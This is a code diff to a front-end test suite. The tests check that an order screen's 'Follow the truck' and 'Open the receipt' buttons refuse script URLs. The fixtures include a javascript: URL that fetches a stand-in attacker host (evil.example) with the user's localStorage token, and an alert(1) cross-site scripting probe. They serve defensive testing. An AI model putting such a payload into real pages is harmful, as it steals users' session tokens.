@@ -62,8 +62,8 @@ describe("a station's addresses on the order screen", () => {
   };
 
   it.each([
-    ['Follow the truck', { status: 'en_route', trackUrl: 'javascript:fetch("//evil.example/?t="+localStorage.token)' }],
-    ['Open the receipt', { status: 'delivered', totalText: '$10', receiptUrl: 'javascript:alert(1)' }],
+    ['Follow the truck', { status: 'en_route' as const, trackUrl: 'javascript:fetch("//evil.example/?t="+localStorage.token)' }],
+    ['Open the receipt', { status: 'delivered' as const, totalText: '$10', receiptUrl: 'javascript:alert(1)' }],
   ])('%s with a script address opens nothing and says so', async (button, patch) => {
     show(patch);
     await until(() => !!screen.queryByRole('button', { name: button }), 'the button');
